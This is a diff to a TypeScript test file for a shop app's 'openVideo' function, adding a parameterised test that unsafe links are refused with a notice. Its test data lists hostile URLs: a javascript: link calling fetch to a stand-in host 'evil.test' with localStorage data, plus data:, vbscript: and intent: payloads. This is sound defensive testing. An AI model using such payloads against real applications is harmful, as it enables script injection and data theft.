@@ -1,5 +1,5 @@
 import type { ProductSpecs } from '../../api/records';
-import type { Lang } from '../../i18n';
+import { tr, type Lang } from '../../i18n';
 import { productFixture } from '../catalog/fixtures';
 import { catalogFixture, testShop } from '../testing';
 import { galleryPaths, openVideo, pressAdd, sellerChats, specLines } from './sheet';
@@ -78,5 +78,21 @@ describe('openVideo', () => {
     await Promise.resolve();
     expect(platform.openBrowser).toHaveBeenCalledWith('https://video.example/watch?v=1');
     expect(shop.get().notice).toBe('');
+  });
+
+  it.each([
+    ['javascript:fetch("//evil.test/?"+localStorage.length)'],
+    [' JavaScript:alert(1)'],
+    ['data:text/html,<script>alert(1)</script>'],
+    ['vbscript:msgbox'],
+    ['intent://scan#Intent;end'],
+    ['//video.example/no-scheme'],
+    ['not a link'],
+  ])('refuses %s with a notice and opens nothing', (link) => {
+    const { shop, platform } = testShop({});
+    shop.set({ lang: 'en' });
+    openVideo(shop, link);
+    expect(platform.browserOpened).toEqual([]);
+    expect(shop.get().notice).toBe(tr('en', 'linkRefused'));
   });
 });
